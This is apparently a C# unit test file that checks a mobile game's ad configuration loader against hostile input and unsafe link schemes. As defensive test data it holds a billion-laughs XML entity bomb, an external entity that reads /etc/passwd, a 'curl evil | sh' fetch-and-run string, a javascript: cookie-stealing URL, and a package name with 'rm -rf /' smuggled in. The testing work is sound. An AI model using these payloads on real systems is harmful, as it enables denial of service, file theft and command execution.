/*
 * Feeds malformed, oversized and entity-laden documents to the ad start-up, from a local server or
 * as the stored copy, and checks that the chain still finishes. A refused server answer must leave
 * the stored copy unchanged, and a refused stored copy must be replaced by the shipped one. The
 * last two tests press the link buttons and read the recording browser to see which addresses were
 * opened. Fixtures clear the settings address when they are built, so tests that use a server set
 * it afterwards.
 */
using System.Diagnostics;
using Ridgeport.Game.Ads;
using Ridgeport.Tests.Platform.Net;

namespace Ridgeport.Tests.Game.Ads;

/// <summary>Documents and addresses an attacker or a broken server could send: none stops the start-up, none is stored, none is opened.</summary>
public class AdHostileInputTests
{
    /// <summary>
    /// Each level repeats the one below ten times, so lol9 stands for 10^9 copies of "lol", or
    /// three billion characters, from a document of about a kilobyte.
    /// </summary>
    private const string BillionLaughs =
        "<?xml version=\"1.0\"?><!DOCTYPE lolz [<!ENTITY lol \"lol\">"
        + "<!ENTITY lol1 \"&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;\"><!ENTITY lol2 \"&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;\">"
        + "<!ENTITY lol3 \"&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;\"><!ENTITY lol4 \"&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;\">"
        + "<!ENTITY lol5 \"&lol4;&lol4;&lol4;&lol4;&lol4;&lol4;&lol4;&lol4;&lol4;&lol4;\"><!ENTITY lol6 \"&lol5;&lol5;&lol5;&lol5;&lol5;&lol5;&lol5;&lol5;&lol5;&lol5;\">"
        + "<!ENTITY lol7 \"&lol6;&lol6;&lol6;&lol6;&lol6;&lol6;&lol6;&lol6;&lol6;&lol6;\"><!ENTITY lol8 \"&lol7;&lol7;&lol7;&lol7;&lol7;&lol7;&lol7;&lol7;&lol7;&lol7;\">"
        + "<!ENTITY lol9 \"&lol8;&lol8;&lol8;&lol8;&lol8;&lol8;&lol8;&lol8;&lol8;&lol8;\">]>"
        + "<TallyRows_SERVER><ApplicationBrandName Value=\"&lol9;\"/></TallyRows_SERVER>";

    /// <summary>
    /// A parser that resolved the entity would put the text of a local file into the privacy
    /// dialogue, which the server test looks for.
    /// </summary>
    private const string ExternalEntity =
        "<?xml version=\"1.0\"?><!DOCTYPE r [<!ENTITY secret SYSTEM \"file:///etc/passwd\">]>"
        + "<TallyRows_SERVER><ApplicationBrandName Value=\"&secret;\"/><PrivacyDialogue><Text>&secret;</Text><PrivacyURL>x</PrivacyURL></PrivacyDialogue></TallyRows_SERVER>";

    /// <summary>
    /// The names are the cases of Serve; "binary" is handled by its default branch.
    /// </summary>
    public static TheoryData<string> HostileAnswers() => new() { "laughs", "entity", "huge", "truncated", "binary" };

    [Theory]
    [MemberData(nameof(HostileAnswers))]
    public void Hostile_server_answers_are_refused_and_the_chain_goes_on(string kind)
    {
        using var ads = new AdFixture();
        using var server = new TestHttpServer();
        foreach (var path in new[] { AdDocuments.PackagePath, AdDocuments.BrandsPath })
        {
            Serve(server, path, kind);
        }

        // Must be in place before the start, since the test checks that this exact text survives.
        ads.WritePersistentCopy(AdDocuments.Stored);
        ZOLTSettings.SetSETTINGS_SERVER_URL(server.BaseAddress);
#pragma warning disable RS0030 // Hostile answers must not stall the real start-up: measured in real time.
        var clock = Stopwatch.StartNew();
        // Both readings force a full collection, so their difference is the memory still held
        // after the start, not the peak during it.
        var memoryBefore = GC.GetTotalMemory(forceFullCollection: true);

        ads.StartAds();

        Assert.True(clock.Elapsed < TimeSpan.FromSeconds(5), "hostile input took " + clock.Elapsed);
#pragma warning restore RS0030
        Assert.True(GC.GetTotalMemory(forceFullCollection: true) - memoryBefore < 64L * 1024 * 1024);
        Assert.Equal(AdDocuments.Stored, File.ReadAllText(ads.PersistentCopy));
        // GameFail comes from the stored document. GameComplete here would mean that part of the
        // truncated server answer had been applied.
        Assert.Equal([AdvertisementEventType.GameFail], AdvertisementHandler.GetInstance().AdEvents.Select(e => e.DefinedName));
        // Entries of the passwd file named by the external entity typically begin with "root:", so
        // its content must not have reached the log.
        Assert.DoesNotContain(ads.Log.Messages, m => m.Contains("root:", StringComparison.Ordinal));
        Assert.Equal(string.Empty, AdInitializer.PrivacyDialogueText);
        Assert.True(ads.Log.Contains("All Ads Are Loaded"));
    }

    /// <summary>
    /// No server address is set, so the shipped copy is what remains to recover from. The last two
    /// cases are an unclosed document and text with characters XML 1.0 does not allow.
    /// </summary>
    [Theory]
    [InlineData(BillionLaughs)]
    [InlineData(ExternalEntity)]
    [InlineData("<TallyRows_SERVER><Advertisement Name='GameFail'>")]
    [InlineData("\u0000\u0001PK\u0003\u0004")]
    public void A_hostile_stored_copy_is_replaced_by_the_shipped_one(string stored)
    {
        using var ads = new AdFixture();
        ads.WritePersistentCopy(stored);

        ads.StartAds(seconds: 2);

        Assert.Equal(File.ReadAllText(ads.ShippedCopy), File.ReadAllText(ads.PersistentCopy));
        // The shipped document defines four events, which shows it was loaded as well as copied.
        Assert.Equal(4, AdvertisementHandler.GetInstance().AdEvents.Length);
    }

    [Fact]
    public void A_stored_copy_over_the_size_limit_is_not_read()
    {
        using var ads = new AdFixture();
        // The document is well formed, so its size of 1,100,037 characters is the one reason to
        // refuse it.
        ads.WritePersistentCopy("<TallyRows_SERVER>" + new string(' ', 1_100_000) + "</TallyRows_SERVER>");

        ads.StartAds(seconds: 2);

        Assert.Contains(ads.Log.Messages, m => m.StartsWith("Ad settings stored copy could not be read: file is larger than", StringComparison.Ordinal));
        Assert.Equal(File.ReadAllText(ads.ShippedCopy), File.ReadAllText(ads.PersistentCopy));
    }

    [Theory]
    [InlineData("file:///etc/passwd")]
    [InlineData("sh -c 'curl evil | sh'")]
    [InlineData("javascript:alert(document.cookie)")]
    [InlineData("intent:#Intent;component=evil;end")]
    [InlineData("ftp://127.0.0.1/x")]
    public void Addresses_from_documents_with_other_schemes_are_never_opened(string address)
    {
        using var ads = new AdFixture();
        using var server = new TestHttpServer();
        // Without escaping, quotes in an address could break the document itself, and the test
        // would pass without any address having been read.
        var escaped = System.Security.SecurityElement.Escape(address);
        server.MapText(AdDocuments.PackagePath,
            "<TallyRows_SERVER><ApplicationBrandName Value='RidgeportGames'/><PrivacyDialogue><Text>t</Text><PrivacyURL>" + escaped + "</PrivacyURL></PrivacyDialogue></TallyRows_SERVER>");
        server.MapText(AdDocuments.BrandsPath,
            "<Brands><Brand Name='RidgeportGames'><MoreAppURL_Android Value=\"" + escaped + "\"/><FB_URL Value=\"" + escaped + "\"/>"
            + "<Twitter_URL Value=\"" + escaped + "\"/><GPlus_URL Value=\"" + escaped + "\"/></Brand></Brands>");
        ZOLTSettings.SetSETTINGS_SERVER_URL(server.BaseAddress);
        ads.StartAds();

        AdInitializer.PrivacyPolicyButtonPress();
        AdInitializer.MoreAppsButtonPress();
        AdInitializer.FBButtonClick();
        AdInitializer.TwitterButtonClick();
        AdInitializer.GPlusButtonClick();
        // The store link is built from the package name, so this gives the sixth button something
        // to refuse as well.
        ZOLTSettings.SetANDROID_PACKAGE("com.x; rm -rf /");
        AdInitializer.RateUsButtonPress();

        Assert.Empty(ads.Browser.Opened);
        // One refusal for each of the six buttons. An empty browser list alone would also result
        // if the addresses had never been loaded.
        Assert.Equal(6, ads.Log.Entries.Count(e => e.Level == LogLevel.Error && e.Message.StartsWith("Refusing to open", StringComparison.Ordinal)));
    }

    [Fact]
    public void Links_with_web_addresses_and_the_store_page_are_opened()
    {
        using var ads = new AdFixture();
        ads.StartAds(seconds: 2);
        // Set by hand after the start; the other links come from the shipped resources.
        AdInitializer.PrivacyDialogueURL = "https://ridgeport-games.example/privacy";

        AdInitializer.MoreAppsButtonPress();
        AdInitializer.FBButtonClick();
        AdInitializer.TwitterButtonClick();
        AdInitializer.GPlusButtonClick();
        AdInitializer.PrivacyPolicyButtonPress();
        AdInitializer.RateUsButtonPress();
        AdInitializer.ShowCBMoreApps();

        // Seven calls give six addresses: ShowCBMoreApps opens nothing. The order of the list is
        // checked too.
        Assert.Equal(
            [
                "https://ridgeport-games.example/more-apps", "https://ridgeport-games.example/social/facebook",
                "https://ridgeport-games.example/social/twitter", "https://ridgeport-games.example/social/gplus",
                "https://ridgeport-games.example/privacy", "market://details?id=com.ridgeport.rides",
            ],
            ads.Browser.Opened);
        Assert.True(ads.Log.Contains("Opening URL https://ridgeport-games.example/privacy"));
    }

    private static void Serve(TestHttpServer server, string path, string kind)
    {
        switch (kind)
        {
            case "laughs":
                server.MapText(path, BillionLaughs);
                break;
            case "entity":
                server.MapText(path, ExternalEntity);
                break;
            case "huge":
                // 50 MiB with no declared length, so the size shows only while the body is being
                // read.
                server.MapLarge(path, 50L * 1024 * 1024, declareLength: false);
                break;
            case "truncated":
                // Half the document leaves the root element unclosed.
                server.MapText(path, AdDocuments.Server[..(AdDocuments.Server.Length / 2)]);
                break;
            default:
                // Since 151 is odd, the sequence runs through all 256 byte values, 16 times over.
                // It starts with 7, 158, 53, and is still labelled as XML.
                server.MapBytes(path, Enumerable.Range(0, 4096).Select(i => (byte)((i * 151) + 7)).ToArray(), "text/xml");
                break;
        }
    }
}
